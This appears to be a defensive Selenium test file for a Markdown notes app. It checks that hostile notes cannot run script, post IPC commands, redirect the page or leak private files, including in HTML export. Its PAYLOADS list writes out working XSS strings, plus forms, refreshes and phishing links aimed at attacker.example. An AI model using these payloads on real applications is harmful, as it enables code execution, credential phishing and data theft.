// Notes someone else wrote, opened, clicked and exported in the real program: none of their
// scripts runs and none sends a command, the page keeps its own look and address, the editor
// keeps working after markup it cannot hold, and an HTML export inlines only real images.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { afterEach, beforeEach, test } from 'node:test';
import { By } from 'selenium-webdriver';
import { startSessionWithNotes, waitFor } from '../harness.mjs';

const T = '2026-01-01T00:00:00.000Z';
const block = (title) => `---\nid: ${title}\ntitle: ${title}\nverified: false\nfavorite: false\ncreated: ${T}\nupdated: ${T}\n---\n`;

// What every payload would run: a mark on the page and a command of its own on the channel.
const JS = "top.__pwned=(top.__pwned||0)+1;top.webkit.messageHandlers.ipc.postMessage(JSON.stringify({cmd:'pwned',args:{}}))";
const LOCK_LINK = '<a href="https://attacker.example/login" class="lock-overlay">Session locked: click anywhere…</a>';
const PRIVATE = 'private-note-secret-4711';

const PAYLOADS = [
  ['mutation', '<math><mtext><table><mglyph><style><img src=x>'],
  ['lock-link', LOCK_LINK],
  ['script', `<script>${JS}</script>`],
  ['img-onerror', `<img src=x onerror="${JS}">`],
  ['javascript-links', `[markdown](javascript:top.__pwned=1) <a href="javascript:${JS}">html</a>`],
  ['svg-onload', `<svg onload="${JS}"><circle r="4"/></svg>`],
  ['iframe-srcdoc', `<iframe srcdoc="&lt;script&gt;${JS}&lt;/script&gt;"></iframe>`],
  ['page-style', '<style>body { display: none !important } .app-main { visibility: hidden }</style>'],
  ['meta-refresh', '<meta http-equiv="refresh" content="0;url=https://attacker.example/">'],
  ['form', '<form action="https://attacker.example/steal" method="post"><input name="q" value="x"><button>Send</button></form>'],
  ['data-urls', `<a href="data:text/html,&lt;script&gt;${JS}&lt;/script&gt;">data link</a> <img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${JS}'/&gt;"> <object data="data:text/html,x"></object> <embed src="data:text/html,x">`],
  ['handlers', `<details open ontoggle="${JS}"><summary>s</summary>x</details> <p onmouseover="${JS}" style="position:fixed;inset:0">cover</p> <video><source onerror="${JS}"></video>`],
  ['workspace-files', '<img src="/notes/private.md" style="display:none"><img src="/settings.json">'],
];

// Image signatures an inlined data URL may start with (an SVG document is text).
const IMAGE_SIGNATURES = [[0x89, 0x50, 0x4e, 0x47], [0xff, 0xd8, 0xff], [0x47, 0x49, 0x46, 0x38], [0x42, 0x4d]];
const isImage = (bytes) =>
  IMAGE_SIGNATURES.some((sig) => sig.every((b, i) => bytes[i] === b)) ||
  (bytes.subarray(0, 4).toString('latin1') === 'RIFF' && bytes.subarray(8, 12).toString('latin1') === 'WEBP') ||
  /^\s*(<\?xml[^>]*>\s*)?<svg[\s>]/.test(bytes.toString('utf8'));

let session;
let driver;
let workspace;

const css = (selector) =>
  waitFor(async () => (await driver.findElements(By.css(selector)))[0], { timeoutMs: 10000, what: selector });
const script = (code, ...args) => driver.executeScript(code, ...args);
const pageText = () => script('return document.body.innerText');

beforeEach(async () => {
  const notes = Object.fromEntries(PAYLOADS.map(([name, payload]) =>
    [`${name}.md`, `${block(name)}# ${name}\n\nMarker ${name}\n\n${payload}\n\nAfter ${name}\n`]));
  notes['plain.md'] = `${block('plain')}Plain note text\n`;
  notes['private.md'] = `${block('private')}${PRIVATE}\n`;
  session = await startSessionWithNotes(notes, { settings: { language: 'en' } });
  ({ driver, workspace } = session);
  // The canary: a mark a reload would lose, and a watch on the channel every command takes.
  await script(`
    window.__alive = true;
    window.__sent = [];
    // On the prototype: the handler object itself may be collected and made anew.
    const proto = Object.getPrototypeOf(window.webkit.messageHandlers.ipc);
    const post = proto.postMessage;
    proto.postMessage = function (message) {
      try { window.__sent.push(JSON.parse(message).cmd); } catch { window.__sent.push(String(message)); }
      return post.call(this, message);
    };`);
});
afterEach(async () => { await session?.close(); session = undefined; });

/** Clicks the note's row and waits for a new editor showing `text`. */
async function openNote(name, text) {
  await script('const s = document.querySelector(".editor-surface"); if (s) s.dataset.previous = "1";');
  await (await css(`.file-tree-item[data-path="${name}.md"]`)).click();
  try {
    return await waitFor(async () => {
      const [surface] = await driver.findElements(By.css('.editor-surface:not([data-previous])'));
      return surface && (await surface.getText()).includes(text) ? surface : null;
    }, { timeoutMs: 10000, what: `the editor showing ${name}` });
  } catch (error) {
    error.message += `\npage: ${await pageText()}\n${session.log()}`;
    throw error;
  }
}

async function exportHtml(name) {
  const file = path.join(session.dir, `${name}.html`);
  session.dialogs.push(file);
  const button = await css('.toolbar button[title="Export"]');
  await waitFor(() => button.isEnabled(), { what: 'the Export button' });
  await button.click();
  await (await css('.export-dialog .btn-primary')).click();
  await waitFor(async () => (await pageText()).includes(`Exported to: ${file}`), { timeoutMs: 15000, what: `the export of ${name}` });
  // A press during the dialog's entry animation can miss its button: press until it is gone.
  await waitFor(async () => {
    const [close] = await driver.findElements(By.css('.dialog-close'));
    if (!close) return true;
    await close.click().catch(() => {});
    return false;
  }, { intervalMs: 300, what: 'the dialog to close' });
  return fs.readFileSync(file, 'utf8');
}

// Read by the web view's own parser: what in the document could run, and every data URL in it.
const ACTIVE_PARTS = `
  const doc = new DOMParser().parseFromString(arguments[0], 'text/html');
  const active = [];
  const dataUrls = [];
  for (const el of doc.querySelectorAll('*')) {
    const tag = el.localName;
    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'base', 'link'].includes(tag)) active.push(tag);
    if (tag === 'meta' && el.hasAttribute('http-equiv')) active.push('meta http-equiv');
    for (const { name, value } of el.attributes) {
      if (name.startsWith('on')) active.push(tag + ' ' + name);
      if (/^\\s*javascript:/i.test(value)) active.push(tag + ' ' + name + '=javascript:');
      if (/^\\s*data:/i.test(value)) dataUrls.push([tag + ' ' + name, value]);
    }
  }
  return { active, dataUrls };`;

async function assertExportHoldsNothingActive(document) {
  const { active, dataUrls } = await script(ACTIVE_PARTS, document);
  assert.deepEqual(active, []);
  for (const [where, url] of dataUrls) {
    const [, type, base64, data] = /^\s*data:([^;,]*)(;base64)?,(.*)$/is.exec(url) ?? [];
    const bytes = base64 ? Buffer.from(data, 'base64') : Buffer.from(decodeURIComponent(data ?? ''));
    assert.ok(where === 'img src' && type.startsWith('image/') && isImage(bytes), `${where}: ${type} ${bytes.subarray(0, 40).toString('latin1')}`);
  }
  assert.ok(!document.includes(PRIVATE) && !document.includes(Buffer.from(block('private')).toString('base64').slice(0, 24)));
}

async function assertNothingRan() {
  const state = await script(`return {
    pwned: window.__pwned ?? null, alive: window.__alive === true, sent: window.__sent, href: location.href,
    body: getComputedStyle(document.body).display, main: getComputedStyle(document.querySelector('.app-main')).visibility,
    lockOverlays: document.querySelectorAll('.lock-overlay').length }`);
  assert.deepEqual(
    { pwned: state.pwned, alive: state.alive, href: state.href, body: state.body, main: state.main, lockOverlays: state.lockOverlays },
    { pwned: null, alive: true, href: 'app://localhost/', body: 'block', main: 'visible', lockOverlays: 0 },
  );
  assert.ok(!state.sent.includes('pwned'), state.sent.join(' '));
  // The watch sees the channel: the page's own reads went through it.
  assert.ok(state.sent.includes('read_note'), JSON.stringify(state));
  const opened = session.dialogs.requests().filter((r) => r.kind === 'open-url').map((r) => JSON.stringify(r.request));
  assert.ok(opened.every((url) => !/javascript:|data:|file:/i.test(url)), opened.join(' '));
}

for (const [name, , options = {}] of PAYLOADS) {
  test(`a note holding ${name} opens, takes clicks and exports without running anything`, options, async () => {
    const surface = await openNote(name, `Marker ${name}`);
    assert.match(await surface.getText(), new RegExp(`After ${name}`));
    await surface.click();
    for (const element of await surface.findElements(By.css('img, summary, button, input'))) {
      await element.click().catch(() => {});
    }
    await assertExportHoldsNothingActive(await exportHtml(name));
    await assertNothingRan();
  });
}

test('a note with markup the editor cannot hold opens as Markdown around it, and the next note opens normally', async () => {
  const surface = await openNote('mutation', 'Marker mutation');
  assert.equal(await (await surface.findElement(By.css('h1'))).getText(), 'mutation');
  assert.match(await surface.getText(), /After mutation/);
  assert.equal((await surface.findElements(By.css('img, table'))).length, 0);
  assert.equal(await surface.getAttribute('contenteditable'), 'true');
  const next = await openNote('plain', 'Plain note text');
  assert.equal(await next.getAttribute('contenteditable'), 'true');
  assert.equal(await script('return document.querySelector(".editor-surface").editor.getHTML()'), '<p>Plain note text</p>');
});

test('a link with the lock backdrop class is a plain link, and clicks elsewhere stay where they land', async () => {
  const surface = await openNote('lock-link', 'Marker lock-link');
  const link = await surface.findElement(By.css('a'));
  assert.equal(await script('return arguments[0].outerHTML', link),
               '<a target="_blank" rel="noopener noreferrer nofollow" href="https://attacker.example/login">Session locked: click anywhere…</a>');
  const [rect, window] = [await link.getRect(), await driver.manage().window().getRect()];
  assert.ok(rect.width < window.width / 2 && rect.height < 60, JSON.stringify(rect));
  const before = session.dialogs.requests().filter((r) => r.kind === 'open-url').length;
  await (await surface.findElement(By.css('h1'))).click();
  await openNote('plain', 'Plain note text');
  assert.equal(session.dialogs.requests().filter((r) => r.kind === 'open-url').length, before);
});
